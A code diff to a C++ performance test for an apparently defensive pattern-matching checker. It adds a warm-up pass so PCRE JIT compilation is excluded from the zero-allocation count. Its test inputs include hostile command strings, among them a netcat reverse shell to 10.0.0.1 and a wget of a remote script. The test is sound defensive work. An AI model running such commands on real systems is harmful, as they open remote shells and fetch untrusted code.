@@ -188,9 +188,7 @@ TEST(RuntimeHotPath, TenThousandPatternDatabaseChecksAllocateNothing) {
         {"wget http://x/a.sh"}, {"nc -e /bin/sh 10.0.0.1 4444"}, {"http://www.evil.example/x", "ls"}, {"ls -la"},
         {"/var/www/wp-admin/upgrade.php"}};
     long fired = 0;
-    allocations = 0;
-    counting = true;
-    for (int i = 0; i < 10000; ++i) {
+    const auto one_check = [&](int i) {
         if (i % 100 == 0) vorq_queue_buffer_init(1);
         vorq_free_func_params_new();
         for (const std::string &p : inputs[static_cast<size_t>(i) % inputs.size()])
@@ -202,7 +200,15 @@ TEST(RuntimeHotPath, TenThousandPatternDatabaseChecksAllocateNothing) {
         if (r.has_result) ++fired;
         vorq_check_result init;
         if (i % 100 == 0) vorq_check_chain_rinit(&init, 0, 0, 0, "/var/www/site/index.php");
-    }
+    };
+    // The first use of each PCRE confirmation JIT-compiles it: one round of
+    // every input before counting; the counted calls then run its JIT code
+    // (and the interpreter for the hits it confirms).
+    for (int i = 0; i < static_cast<int>(inputs.size()); ++i) one_check(i);
+    fired = 0;
+    allocations = 0;
+    counting = true;
+    for (int i = 0; i < 10000; ++i) one_check(i);
     counting = false;
     vorq_counter_saver_set_active(0, 0);
     EXPECT_EQ(allocations.load(), 0);
